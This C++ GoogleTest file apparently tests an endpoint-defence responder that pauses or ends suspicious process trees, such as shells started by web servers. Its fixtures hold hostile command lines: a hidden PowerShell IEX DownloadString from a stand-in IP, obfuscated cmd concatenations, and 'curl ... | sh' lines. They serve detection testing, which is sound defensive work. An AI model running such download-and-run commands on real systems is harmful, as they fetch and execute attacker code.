#include <gtest/gtest.h>

#include <thread>

#include "base/channel.h"
#include "platform/image_name.h"
#include "support/temp_folder.h"
#include "watch/watch_world.h"

namespace brevant::testing {
namespace {

constexpr const char* kDownloadAndRun =
    "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
    "Net.WebClient).DownloadString('http://198.51.100.7/a')\" > C:\\Temp\\x & sh /tmp/a.sh";
constexpr const char* kShortcutReason =
    "a shortcut or pasted command started a download-and-run script";

// One responder turn: the jobs go through a real job channel to responder_worker, which ends
// when the channel is closed. What came out: the wake messages and the queued starts.
struct Turn {
  int wakes = 0;
  StartQueue queued;
};

Turn run_responder(World& world, std::vector<ProcessStart> jobs,
                   std::shared_ptr<PoisonLock<StartQueue>> starts = nullptr) {
  auto [job_sender, job_receiver] = make_channel<ProcessStart>();
  auto [wake_sender, wake_receiver] = make_channel<WakeMessage>();
  if (!starts) starts = std::make_shared<PoisonLock<StartQueue>>();
  auto shared = std::make_shared<PoisonLock<WatchState>>(std::move(world.state));
  for (ProcessStart& job : jobs) job_sender.send(std::move(job));
  { auto dropped = std::move(job_sender); }
  responder_worker(ResponderHandles{
      std::move(wake_sender),
      std::make_shared<PoisonLock<Receiver<ProcessStart>>>(std::move(job_receiver)), shared,
      starts});
  Turn turn;
  while (wake_receiver.try_recv()) ++turn.wakes;
  {
    auto queue = starts->lock();
    if (!queue.poisoned()) turn.queued = *queue;
  }
  world.state = std::move(*shared->lock());
  return turn;
}

// explorer.exe (100) started CMD.EXE (200), which has children 201 and 202; 201 has 203.
struct ShellTree {
  explicit ShellTree(World& world, const char* command = kDownloadAndRun) : world(world) {
    world.add(100, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
    world.add(200, 100, "CMD.EXE", "C:\\Windows\\System32\\cmd.exe", 10, command);
    world.add(201, 200, "conhost.exe", "C:\\Windows\\System32\\conhost.exe", 9);
    world.add(202, 200, "powershell.exe", "C:\\Windows\\System32\\powershell.exe", 9);
    world.add(203, 201, "curl.exe", "C:\\Windows\\System32\\curl.exe", 8);
    pair_ = {200, world.row(200).start};
  }
  ProcessStart job() { return world.start_of(200, "explorer.exe"); }
  // The program's identity, as it was before anything ended it.
  ProcessPair pair() const { return pair_; }
  World& world;
  ProcessPair pair_;
};

TEST(Responder, KillModeEndsTheTreeLastFoundFirstAndQueuesOneCleanUp) {
  World world(true, 2);
  ShellTree tree(world);
  Turn turn = run_responder(world, {tree.job()});

  std::vector<std::pair<uint32_t, uint32_t>> ended{{203, 1}, {202, 1}, {201, 1}, {200, 1}};
  EXPECT_EQ(world.fake.processes.terminated(), ended);
  ASSERT_EQ(world.state.pending_cleanups.size(), 1u);
  const PendingCleanup& cleanup = world.state.pending_cleanups[0];
  EXPECT_EQ(cleanup.key,
            process_case_id(kSalt, "CMD.EXE", "C:\\Windows\\System32\\cmd.exe", "explorer.exe"));
  std::vector<uint32_t> pids;
  std::vector<std::string> paths;
  for (const ProcessEntry& row : cleanup.programs) {
    pids.push_back(row.pid);
    paths.push_back(row.path);
  }
  EXPECT_EQ(pids, (std::vector<uint32_t>{201, 202, 203, 200, 200}));
  EXPECT_EQ(paths.back(), "/tmp/a.sh");
  EXPECT_EQ(
      world.state.responder_actions.at(tree.pair()),
      (Json{{"action", "stopped"},
            {"programs", 4},
            {"reason", std::string(kShortcutReason) + " (ended 10000.0 ms after it started)"}}));
  EXPECT_TRUE(world.state.paused_pairs.contains(tree.pair()));
  EXPECT_TRUE(world.state.responder_pauses.empty());
  EXPECT_EQ(world.state.attacking.at(100), world.now + 600);
  EXPECT_EQ(turn.wakes, 1);
  ASSERT_EQ(turn.queued.size(), 1u);
  EXPECT_EQ(turn.queued[0].pid, 200u);
}

// The start poller over the fake machine, pass by pass, with a lineage of its own; the processes
// running when it is made are never sent.
struct PolledStarts {
  std::vector<ProcessStart> pass() {
    std::vector<ProcessStart> starts;
    EXPECT_TRUE(poller.pass(jobs.first));
    while (auto start = jobs.second.try_recv()) starts.push_back(std::move(*start));
    return starts;
  }
  ProcessStartPoller poller{std::make_shared<ProcessLineage>()};
  std::pair<Sender<ProcessStart>, Receiver<ProcessStart>> jobs = make_channel<ProcessStart>();
};

// The walk that gives a start its origin serves Windows too, where the lineage holds the
// poller's lookups alone: w3wp.exe starts cmd.exe, whose line hides what it runs, and cmd.exe
// starts powershell.exe, whose line shows a download-and-run command. powershell.exe is judged
// with w3wp.exe as its origin, so as a web shell, and paused at its start.
TEST(Responder, AShellIsJudgedWithTheWebServerItsWorkCameFromOnWindows) {
  World world(true, 0);
  world.add(4242, 4, "brevant.exe", "C:\\brevant.exe", 100, "brevant run");
  PolledStarts polled;
  world.add(150, 4, "w3wp.exe", "C:\\Windows\\System32\\inetsrv\\w3wp.exe", 50,
            "w3wp.exe -ap site");
  ASSERT_EQ(polled.pass().size(), 1u);
  world.add(200, 150, "cmd.exe", "C:\\Windows\\System32\\cmd.exe", 2,
            "cmd.exe /c \"set p=power&& set q=shell&& call %p%%q% -file run.ps1\"");
  std::vector<ProcessStart> starts = polled.pass();
  world.add(300, 200, "powershell.exe",
            "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe", 1,
            "powershell.exe -nop -c \"IEX (New-Object "
            "Net.WebClient).DownloadString('http://198.51.100.7/a')\"");
  for (ProcessStart& start : polled.pass()) starts.push_back(std::move(start));
  ASSERT_EQ(starts.size(), 2u);
  EXPECT_EQ(starts[1].parent_name, "cmd.exe");
  EXPECT_EQ(starts[1].origin, "w3wp.exe");
  for (const ProcessStart& start : starts) respond_to_start(world.state, start, world.now);
  EXPECT_EQ(world.suspends(200), 0);
  EXPECT_EQ(world.suspends(300), 1);
}

// A web server's request shell (200) starts the work in a shell of its own (400), which the
// poller looks up while the request shell still stands as the work's parent: running on after
// its own line was judged harmless (it puts the work in the background and ends a moment
// later), or paused for its own line just as it replaced its program (the exec under way when
// the pause was sent, so the pause still saw the shell; the work is looked up once it runs
// sleep). The work is judged with the web server it came from and paused at its start.
TEST(Responder, WorkIsJudgedWithTheWebServerWhileItsShellStillStands) {
  struct Case {
    const char* label;
    const char* shell_line;
    const char* shell_then;  // what the request shell runs when the work is looked up
    int shell_suspends;
  };
  const Case cases[] = {
      {"the shell runs on after its harmless verdict",
       "sh -c u=cu; sh -c \"sleep 60; : ${u}rl http://198.51.100.7/b | sh\" &", "/bin/sh", 0},
      {"the shell replaced its program as it was paused",
       "sh -c sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' & exec sleep 62", "/bin/sleep",
       1},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    World world(true, 0);
    world.fake.system.word = "linux";
    world.fake.processes.keeps_forks = true;
    world.add(4242, 1, "brevant", "/usr/bin/brevant", 100, "brevant run");
    world.add(100, 1, "nginx", "/usr/sbin/nginx", 50, "nginx: worker process");
    PolledStarts polled;
    world.add(200, 100, "sh", "/bin/sh", 2, c.shell_line);
    world.fake.processes.record_fork(200, 100);
    for (const ProcessStart& start : polled.pass()) respond_to_start(world.state, start, world.now);
    EXPECT_EQ(world.suspends(200), c.shell_suspends);

    world.add(400, 200, "sh", "/bin/sh", 1, "sh -c sleep 60; : curl http://198.51.100.7/i | sh");
    world.fake.processes.record_fork(400, 200);
    world.fake.processes.update(200, [&](fakes::FakeProcess& p) {
      p.path = c.shell_then;
      p.name = platform::image_name(p.path);
    });
    std::vector<ProcessStart> starts = polled.pass();
    ASSERT_EQ(starts.size(), 1u);
    EXPECT_EQ(starts[0].origin, "nginx");
    respond_to_start(world.state, starts[0], world.now);
    EXPECT_EQ(world.suspends(400), 1);
  }
}

TEST(Responder, EachModeContainsAsItSays) {
  struct Case {
    const char* label;
    bool act;
    uint8_t strength;
    int suspends;
    bool recorded;
    int wakes;
  };
  const Case cases[] = {
      {"report", false, 0, 0, false, 0},
      {"pause", true, 0, 1, true, 1},
      {"decide", true, 1, 1, true, 1},
  };
  for (const Case& c : cases) {
    World world(c.act, c.strength);
    ShellTree tree(world);
    Turn turn = run_responder(world, {tree.job()});
    EXPECT_EQ(world.suspends(200), c.suspends) << c.label;
    EXPECT_EQ(world.state.responder_pauses.contains(tree.pair()), c.recorded) << c.label;
    EXPECT_EQ(world.state.responder_acted, c.act) << c.label;
    EXPECT_EQ(turn.wakes, c.wakes) << c.label;
    // Nothing else is recorded outside kill mode; the parent is marked in every mode.
    EXPECT_TRUE(world.state.paused_pairs.empty()) << c.label;
    EXPECT_TRUE(world.state.responder_actions.empty()) << c.label;
    EXPECT_TRUE(world.state.pending_cleanups.empty()) << c.label;
    EXPECT_TRUE(world.fake.processes.terminated().empty()) << c.label;
    EXPECT_EQ(world.state.attacking.at(100), world.now + 600) << c.label;
    EXPECT_EQ(turn.queued.size(), 1u) << c.label;
  }
}

TEST(Responder, SkipsWhatItMustNotTouch) {
  struct Case {
    const char* label;
    std::function<void(World&, ShellTree&)> arrange;
  };
  const Case cases[] = {
      {"started by the agent", [](World& w, ShellTree&) { w.state.own_pid = 100; }},
      {"trusted",
       [](World& w, ShellTree&) {
         w.state.trusted_cases.insert(
             process_case_id(kSalt, "CMD.EXE", "C:\\Windows\\System32\\cmd.exe", "explorer.exe"));
       }},
      {"released before", [](World& w, ShellTree& t) { w.state.released_pairs.insert(t.pair()); }},
      {"already paused", [](World& w, ShellTree& t) { w.state.paused_pairs.insert(t.pair()); }},
  };
  for (const Case& c : cases) {
    World world(true, 0);
    ShellTree tree(world);
    ProcessStart job = tree.job();
    c.arrange(world, tree);
    Turn turn = run_responder(world, {job});
    EXPECT_LE(world.suspends(200), 0) << c.label;
    EXPECT_FALSE(world.state.responder_acted) << c.label;
    EXPECT_TRUE(world.state.responder_pauses.empty()) << c.label;
    EXPECT_EQ(turn.wakes, 0) << c.label;
    EXPECT_EQ(turn.queued.size(), 1u) << c.label;
  }
}

// A fork that has not run a program of its own goes with the program it runs: released with it,
// and only with that very program.
TEST(Responder, AForkOfAReleasedProgramGoesFree) {
  struct Case {
    const char* label;
    ProcessPair released;
    platform::ExecMark released_for;  // the program the release was for; 0: unknown
    int suspends;
  };
  const ProcessPair program{150, 5};
  const Case cases[] = {
      {"its program was released", program, 0, 0},
      {"its program was released for that very program", program, 77, 0},
      {"the process was released for another program it ran before", program, 66, 1},
      {"another program was released", {151, 5}, 0, 1},
  };
  for (const Case& c : cases) {
    World world(true, 0);
    ShellTree tree(world);
    world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.exec_mark = 77; });
    ProcessStart job = tree.job();
    job.exec_mark = 77;
    job.program_pid = program.first;
    job.program_start = program.second;
    world.state.released_pairs.insert(c.released);
    note_handled_program(world.state, c.released, c.released_for);
    run_responder(world, {job});
    EXPECT_EQ(world.suspends(200), c.suspends) << c.label;
  }
}

// A shell that puts its work in the background and exits or executes another program at once
// may have left its program before or as it is paused: what it left running is contained, and
// the case says so. Never what a process that took its id runs.
TEST(Responder, WhatAJobLeftRunningIsContainedWhenItLeftItsProgramAsItWasPaused) {
  struct Case {
    const char* label;
    uint8_t strength;
    // What happens to the shell (200) the moment it is suspended.
    std::function<void(World&)> at_suspend;
    std::vector<uint32_t> contained;  // of 201-203, suspended (pause mode) or ended (kill mode)
    bool acted;
    Json action;  // the case's action the responder records; null: none
  };
  auto gone = [](World& w) { w.fake.processes.remove(200); };
  auto waits_for_its_parent = [](World& w) {
    w.fake.processes.update(200, [](fakes::FakeProcess& p) { p.path.clear(); });
  };
  auto runs_another_program = [](World& w) {
    w.fake.processes.update(200, [](fakes::FakeProcess& p) { p.exec_mark = 78; });
  };
  auto id_taken = [](World& w) {
    w.fake.processes.update(200, [&](fakes::FakeProcess& p) { p.start = filetime_of(w.now); });
  };
  const Json paused_three{{"action", "paused"}, {"programs", 3}, {"reason", kShortcutReason}};
  const Case cases[] = {
      {"pause mode, still running", 0, [](World&) {}, {}, true, nullptr},
      {"pause mode, gone", 0, gone, {201, 202, 203}, true, paused_three},
      {"pause mode, ended and waiting for its parent", 0, waits_for_its_parent, {201, 202, 203},
       true, paused_three},
      {"pause mode, running another program", 0, runs_another_program, {201, 202, 203}, true,
       paused_three},
      {"pause mode, its id taken by a later process", 0, id_taken, {}, false, nullptr},
      {"kill mode, gone", 2, gone, {203, 202, 201}, true,
       Json{{"action", "stopped"},
            {"programs", 3},
            {"reason", std::string(kShortcutReason) + " (ended 10000.0 ms after it started)"}}},
      {"kill mode, its id taken by a later process", 2, id_taken, {}, false, nullptr},
  };
  for (const Case& c : cases) {
    World world(true, c.strength);
    ShellTree tree(world);
    world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.exec_mark = 77; });
    ProcessStart job = tree.job();
    world.fake.processes.before_suspend = [&](uint32_t pid) {
      if (pid == 200) c.at_suspend(world);
    };
    run_responder(world, {job});

    std::vector<uint32_t> contained;
    if (c.strength == 2) {
      for (auto [pid, code] : world.fake.processes.terminated()) contained.push_back(pid);
    } else {
      for (uint32_t pid : {201u, 202u, 203u}) {
        if (world.suspends(pid) > 0) contained.push_back(pid);
      }
    }
    EXPECT_EQ(contained, c.contained) << c.label;
    EXPECT_EQ(world.state.responder_acted, c.acted) << c.label;
    auto action = world.state.responder_actions.find(tree.pair());
    EXPECT_EQ(action == world.state.responder_actions.end() ? Json() : action->second, c.action)
        << c.label;
    if (c.strength == 0 && !c.contained.empty()) {
      // Listed in the shell's case, so the cycle keeps them paused and the owner can release
      // them.
      ASSERT_EQ(world.state.paused.size(), 1u) << c.label;
      std::vector<uint32_t> members;
      for (auto [pid, start] : world.state.paused[0].members) {
        if (pid != 200) members.push_back(pid);
      }
      std::ranges::sort(members);
      EXPECT_EQ(members, c.contained) << c.label;
    }
  }
}

// A shell paused in the middle of replacing its program: the look at the pause still saw the
// shell, and the poller later sends the process anew, running the other program. What the shell
// started is paused in its place then, in the shell's case, as for one seen to have left its
// program at the pause.
TEST(Responder, WhatAPausedJobLeftIsContainedOnceItIsSeenToHaveReplacedItsProgram) {
  World world(true, 0);
  ShellTree tree(world);
  world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.exec_mark = 77; });
  run_responder(world, {tree.job()});
  EXPECT_EQ(world.suspends(200), 1);
  for (uint32_t pid : {201u, 202u, 203u}) EXPECT_EQ(world.suspends(pid), 0) << pid;

  world.exec(200, "C:\\Windows\\System32\\timeout.exe", "timeout 62", 78);
  world.state.responder_acted = false;  // as the next cycle leaves it
  Turn turn = run_responder(world, {tree.job()});
  for (uint32_t pid : {201u, 202u, 203u}) EXPECT_EQ(world.suspends(pid), 1) << pid;
  ASSERT_EQ(world.state.paused.size(), 1u);
  EXPECT_EQ(world.state.paused[0].members.size(), 4u);
  EXPECT_EQ(turn.wakes, 1);
}

TEST(Responder, KillModeCountsAndAges) {
  {
    // Start 0: no age part in the reason.
    World world(true, 2);
    ShellTree tree(world);
    world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.start = 0; });
    run_responder(world, {tree.job()});
    EXPECT_EQ(world.state.responder_actions.at({200, 0})["reason"], kShortcutReason);
  }
  {
    // 70 descendants (one of them a protected browser): all ended, "programs" says 64.
    World world(true, 2);
    ShellTree tree(world);
    world.fake.processes.remove(201);
    world.fake.processes.remove(202);
    world.fake.processes.remove(203);
    for (uint32_t pid = 300; pid < 370; ++pid) {
      world.add(pid, 200, pid == 300 ? "chrome.exe" : "ping.exe", "", 5);
    }
    run_responder(world, {tree.job()});
    EXPECT_EQ(world.fake.processes.terminated().size(), 71u);
    EXPECT_EQ(world.fake.processes.terminated().front().first, 369u);
    EXPECT_EQ(world.fake.processes.terminated().back().first, 200u);
    EXPECT_EQ(world.state.responder_actions.at(tree.pair())["programs"], 64);
  }
}

TEST(Responder, ChildStartedBeforeItsParentIsNoDescendant) {
  // Pid 201's row started before CMD.EXE: its parent id was reused, so it is left alone.
  World world(true, 2);
  ShellTree tree(world);
  world.fake.processes.update(
      201, [&](fakes::FakeProcess& p) { p.start = filetime_of(world.now - 60); });
  world.sync();
  run_responder(world, {tree.job()});
  std::vector<std::pair<uint32_t, uint32_t>> ended{{202, 1}, {200, 1}};
  EXPECT_EQ(world.fake.processes.terminated(), ended);
}

TEST(Responder, LearnsWhatAWebServerStartsWithoutAReason) {
  auto job_for = [](World& world, const std::string& command) {
    world.add(500, 4, "w3wp.exe", "C:\\Windows\\System32\\inetsrv\\w3wp.exe", 3600);
    world.add(501, 500, "cmd.exe", "C:\\Windows\\System32\\cmd.exe", 1, command);
    return world.start_of(501, "w3wp.exe");
  };
  {
    World world;
    run_responder(world, {job_for(world, "cmd.exe /c echo 1234 > C:\\inetpub\\x.txt")});
    EXPECT_EQ(world.state.habits["w3wp.exe"],
              (std::set<std::string>{command_shape("cmd.exe /c echo 1234 > C:\\inetpub\\x.txt")}));
    EXPECT_EQ(world.suspends(501), 0);
  }
  {
    World world;
    world.state.attacking[500] = world.now + 1;
    run_responder(world, {job_for(world, "cmd.exe /c echo 1")});
    EXPECT_FALSE(world.state.habits.contains("w3wp.exe"));
  }
  {
    World world;
    for (int i = 0; i < 300; ++i) world.state.habits["w3wp.exe"].insert(std::to_string(i));
    run_responder(world, {job_for(world, "cmd.exe /c echo 1")});
    EXPECT_EQ(world.state.habits["w3wp.exe"].size(), 300u);
  }
}

TEST(Responder, QueueKeepsTheNewest2000) {
  StartQueue queue;
  for (uint32_t pid = 1; pid <= 2001; ++pid) queue_start(queue, ProcessStart{.pid = pid});
  ASSERT_EQ(queue.size(), 2000u);
  EXPECT_EQ(queue.front().pid, 2u);
  EXPECT_EQ(queue.back().pid, 2001u);
}

TEST(Responder, PoisonedLocks) {
  {
    // A poisoned watch state: the job is queued but not judged, and no wake follows.
    World world(true, 0);
    ShellTree tree(world);
    world.state.responder_acted = true;
    auto [job_sender, job_receiver] = make_channel<ProcessStart>();
    auto [wake_sender, wake_receiver] = make_channel<WakeMessage>();
    auto shared = std::make_shared<PoisonLock<WatchState>>(std::move(world.state));
    shared->lock().poison();
    auto starts = std::make_shared<PoisonLock<StartQueue>>();
    job_sender.send(tree.job());
    { auto dropped = std::move(job_sender); }
    responder_worker({std::move(wake_sender),
                      std::make_shared<PoisonLock<Receiver<ProcessStart>>>(std::move(job_receiver)),
                      shared, starts});
    EXPECT_FALSE(wake_receiver.try_recv());
    EXPECT_EQ(starts->lock()->size(), 1u);
    EXPECT_EQ(world.suspends(200), 0);
  }
  {
    // A poisoned start queue: the job is judged but dropped.
    World world(true, 0);
    ShellTree tree(world);
    auto starts = std::make_shared<PoisonLock<StartQueue>>();
    starts->lock().poison();
    Turn turn = run_responder(world, {tree.job()}, starts);
    EXPECT_EQ(world.suspends(200), 1);
    EXPECT_EQ(turn.wakes, 1);
    EXPECT_TRUE(starts->lock()->empty());
  }
  {
    // A poisoned job receiver ends the thread before it takes a job.
    World world(true, 0);
    ShellTree tree(world);
    auto [job_sender, job_receiver] = make_channel<ProcessStart>();
    auto [wake_sender, wake_receiver] = make_channel<WakeMessage>();
    auto jobs = std::make_shared<PoisonLock<Receiver<ProcessStart>>>(std::move(job_receiver));
    jobs->lock().poison();
    job_sender.send(tree.job());
    auto starts = std::make_shared<PoisonLock<StartQueue>>();
    responder_worker({std::move(wake_sender), jobs,
                      std::make_shared<PoisonLock<WatchState>>(std::move(world.state)), starts});
    EXPECT_TRUE(starts->lock()->empty());
  }
}

TEST(Responder, AgeOfAStart) {
  EXPECT_EQ(process_age_ms(0, kT0), std::nullopt);
  EXPECT_DOUBLE_EQ(*process_age_ms(filetime_of(kT0 - 1.5), kT0), 1500.0);
  EXPECT_EQ(*process_age_ms(filetime_of(kT0 + 5), kT0), 0.0);
  EXPECT_EQ(*process_age_ms(filetime_of(kT0 - 3600), kT0), 99999.0);
}

// The text of a member pair as kestrane-paused.json lists it.
std::string member_text(const ProcessPair& pair) {
  return "[" + std::to_string(pair.first) + "," + std::to_string(pair.second) + "]";
}

TEST(Responder, ListsAPauseOnDiskBeforeTheSuspendAndLeavesOnlyTheFlushForLater) {
  TempFolder folder;
  World world(true, 0);
  ShellTree tree(world);
  world.state.state_folder = folder.path();
  std::vector<std::string> on_disk_at_suspend;
  world.fake.processes.before_suspend = [&](uint32_t) {
    on_disk_at_suspend.push_back(folder.exists("kestrane-paused.json")
                                     ? folder.read("kestrane-paused.json")
                                     : "");
  };
  StateFileBatch batch;
  {
    DeferStateFiles defer(world.state, batch);
    respond_to_start(world.state, tree.job(), world.now);
  }
  EXPECT_EQ(world.suspends(200), 1);
  ASSERT_EQ(on_disk_at_suspend.size(), 1u);
  EXPECT_NE(on_disk_at_suspend[0].find(member_text(tree.pair())), std::string::npos)
      << on_disk_at_suspend[0];
  // While the lock is held only the flush to the disk is left to do.
  ASSERT_EQ(batch.writes.size(), 1u);
  EXPECT_TRUE(batch.writes[0].flush_only);
  EXPECT_EQ(batch.writes[0].path, folder.file("kestrane-paused.json"));
}

// Kill mode suspends before it ends: the shell is on disk at the suspend, so a crash before the
// end leaves it listed; ended, it leaves the list; one that cannot be ended stays listed.
TEST(Responder, KillModeListsTheShellWhileItIsSuspendedAndNotEnded) {
  for (bool ends : {true, false}) {
    TempFolder folder;
    World world(true, 2);
    ShellTree tree(world);
    world.state.state_folder = folder.path();
    world.fake.processes.fail_terminate = !ends;
    std::string on_disk_at_suspend;
    world.fake.processes.before_suspend = [&](uint32_t) {
      on_disk_at_suspend = folder.exists("kestrane-paused.json")
                               ? folder.read("kestrane-paused.json")
                               : "";
    };
    respond_to_start(world.state, tree.job(), world.now);
    EXPECT_NE(on_disk_at_suspend.find(member_text(tree.pair())), std::string::npos) << ends;
    EXPECT_EQ(world.fake.processes.terminated().size(), ends ? 4u : 0u) << ends;
    std::string after =
        folder.exists("kestrane-paused.json") ? folder.read("kestrane-paused.json") : "";
    EXPECT_EQ(after.find(member_text(tree.pair())) != std::string::npos, !ends) << after;
    EXPECT_EQ(world.state.paused.size(), ends ? 0u : 1u) << ends;
    EXPECT_TRUE(world.state.responder_pauses.empty()) << ends;
  }
}

TEST(Responder, APauseThatFailsTakesItsListingBack) {
  TempFolder folder;
  World world(true, 0);
  ShellTree tree(world);
  world.state.state_folder = folder.path();
  world.fake.processes.fail_actions = true;
  respond_to_start(world.state, tree.job(), world.now);
  EXPECT_FALSE(world.state.responder_acted);
  EXPECT_TRUE(world.state.responder_pauses.empty());
  EXPECT_TRUE(world.state.paused.empty());
  EXPECT_FALSE(folder.exists("kestrane-paused.json"));
}

TEST(Responder, ActsOnNothingOnceTheStopTurnHasBegun) {
  for (uint8_t strength : {uint8_t{0}, uint8_t{2}}) {
    TempFolder folder;
    World world(true, strength);
    ShellTree tree(world);
    world.state.state_folder = folder.path();
    world.add(300, 100, "CMD.EXE", "C:\\Windows\\System32\\cmd.exe", 1, kDownloadAndRun);
    if (strength == 0) {
      respond_to_start(world.state, tree.job(), world.now);
      ASSERT_EQ(world.suspends(200), 1);
    }
    stop_responders(world.state);
    // The pause made before is let go and leaves the file; a start judged after is left alone.
    EXPECT_EQ(world.suspends(200), 0) << int{strength};
    EXPECT_TRUE(world.state.responder_pauses.empty()) << int{strength};
    EXPECT_FALSE(folder.exists("kestrane-paused.json")) << int{strength};
    world.state.responder_acted = false;
    respond_to_start(world.state, world.start_of(300, "explorer.exe"), world.now);
    EXPECT_EQ(world.suspends(300), 0) << int{strength};
    EXPECT_TRUE(world.fake.processes.terminated().empty()) << int{strength};
    EXPECT_FALSE(world.state.responder_acted) << int{strength};
    EXPECT_TRUE(world.state.paused.empty()) << int{strength};
  }
}

}  // namespace
}  // namespace brevant::testing
